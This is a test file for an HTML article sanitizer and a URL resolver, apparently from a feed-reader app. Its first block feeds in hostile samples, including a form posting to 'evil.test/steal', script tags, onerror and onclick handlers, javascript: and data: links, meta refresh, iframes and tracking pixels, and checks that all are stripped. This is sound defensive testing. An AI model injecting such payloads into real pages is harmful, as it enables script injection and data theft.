import { beforeAll, describe, expect, it } from "vitest";
import { loadArticleSanitizer, sanitizeArticle, webAddressOf } from "./article_html";

beforeAll(() => loadArticleSanitizer());

const articleLink = "https://news.example/2026/story.html";

function clean(html: string, link: string | undefined): HTMLDivElement {
  const box = document.createElement("div");
  box.append(sanitizeArticle(html, link));
  return box;
}

describe("sanitizeArticle refuses what a hostile feed sends", () => {
  it.each([
    {
      name: "a form posting to another site, with its button",
      html: '<form action="https://evil.test/steal" method="post"><input name="q"><button>Go</button></form><p>text</p>',
      gone: ["form", "input", "button", "[action]"],
    },
    {
      name: "a form running script",
      html: '<form action="javascript:location.reload()"><button>x</button></form>',
      gone: ["form", "button"],
    },
    {
      name: "an SVG link",
      html: '<svg><a xlink:href="https://evil.test/"><text>tap</text></a></svg><svg><image href="https://evil.test/i.png"/></svg>',
      gone: ["svg", "a", "image", "text"],
    },
    {
      name: "an image map reached by keyboard",
      html: '<map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map><img src="/a.jpg" usemap="#m">',
      gone: ["map", "area", "[usemap]"],
    },
    {
      name: "a late style element and inline styles",
      html: '<p>one</p><style>.qn-app-bar{display:none}</style><p style="position:fixed;inset:0" class="qn-app-bar" id="root">two</p>',
      gone: ["style", "[style]", "[class]", "[id]"],
    },
    {
      name: "a tracking pixel",
      html: '<img src="https://tracker.test/p.gif" width="1" height="1"><img src="https://tracker.test/q.gif" height="0">',
      gone: ["img"],
    },
    {
      name: "srcset, picture sources, poster and autoplaying media",
      html: '<picture><source srcset="https://evil.test/a.webp"><img src="/b.jpg" srcset="https://evil.test/b2.jpg 2x" sizes="100vw"></picture><video poster="https://evil.test/p.jpg" src="https://evil.test/v.mp4"></video><audio autoplay src="https://evil.test/a.mp3"></audio>',
      gone: ["source", "[srcset]", "[sizes]", "video", "audio", "[poster]"],
    },
    {
      name: "SVG pictures",
      html: '<img src="https://evil.test/x.svg"><img src="https://evil.test/y.SVGZ?v=1">',
      gone: ["img"],
    },
    {
      name: "CSS that loads from any host",
      html: '<style>@import url(https://evil.test/more.css);</style><div style="background:url(https://evil.test/t.gif)">x</div><link rel="stylesheet" href="https://evil.test/s.css">',
      gone: ["style", "[style]", "link"],
    },
    {
      name: "base, meta refresh and frames",
      html: '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
      gone: ["base", "meta", "iframe", "object", "embed"],
    },
    {
      name: "scripts, event handlers and script links",
      html: '<script>alert(1)</script><img src="/ok.jpg" onerror="alert(2)"><a href="javascript:alert(3)" onclick="alert(4)">x</a><a href="data:text/html,<script>alert(5)</script>">y</a><p onmouseover="alert(6)">z</p>',
      gone: ["script", "[onerror]", "[onclick]", "[onmouseover]", "a[href]"],
    },
  ])("$name", ({ html, gone }) => {
    const box = clean(html, articleLink);
    for (const selector of gone) expect(box.querySelector(selector), selector).toBeNull();
    expect(box.innerHTML).not.toMatch(/evil\.test|tracker\.test|javascript:|alert/);
  });
});

describe("sanitizeArticle keeps what an article needs", () => {
  it("keeps text, headings, lists, quotes, code, tables and figures as they stand", () => {
    const html =
      '<h2>Head</h2><p>Some <strong>bold</strong> and <em>slanted</em> text.</p><ul><li>one</li></ul><ol start="3"><li>three</li></ol>' +
      "<blockquote>said</blockquote><pre><code>x = 1</code></pre>" +
      '<table><thead><tr><th scope="col">A</th></tr></thead><tbody><tr><td colspan="2">1</td></tr></tbody></table>' +
      "<figure><figcaption>cap</figcaption></figure>";
    expect(clean(html, articleLink).innerHTML).toBe(html);
  });

  it("makes a picture load lazily, without a referrer, from its src resolved against the article", () => {
    const image = clean(
      '<figure><img src="/pics/a.jpg" alt="A" width="640" height="360"></figure>',
      articleLink,
    ).querySelector("img");
    expect(image?.getAttribute("src")).toBe("https://news.example/pics/a.jpg");
    expect(image?.getAttribute("loading")).toBe("lazy");
    expect(image?.getAttribute("referrerpolicy")).toBe("no-referrer");
    expect(image?.getAttribute("alt")).toBe("A");
  });

  it.each([
    { href: "https://other.example/x", link: articleLink, kept: "https://other.example/x" },
    { href: "../more.html", link: articleLink, kept: "https://news.example/more.html" },
    { href: "http://[bad", link: articleLink, kept: null },
    { href: "/relative", link: "not absolute", kept: null },
    { href: "/relative", link: undefined, kept: null },
    { href: "intent://evil.test/#Intent;end", link: articleLink, kept: null },
    { href: "mailto:someone@news.example", link: articleLink, kept: null },
  ])("link $href under article link $link → $kept", ({ href, link, kept }) => {
    const anchor = clean(`<p><a href="${href}">read</a></p>`, link).querySelector("a");
    expect(anchor?.textContent).toBe("read");
    expect(anchor?.getAttribute("href") ?? null).toBe(kept);
    if (kept) expect(anchor?.getAttribute("rel")).toBe("noopener noreferrer nofollow");
  });
});

describe("webAddressOf", () => {
  it.each([
    ["https://a.example/x", null, "https://a.example/x"],
    ["x", "https://a.example/dir/", "https://a.example/dir/x"],
    ["http://[bad", null, null],
    ["intent://a.example/", null, null],
    ["javascript:alert(1)", "https://a.example/", null],
  ])("%s against %s → %s", (url, base, expected) => {
    expect(webAddressOf(url, base)).toBe(expected);
  });
});
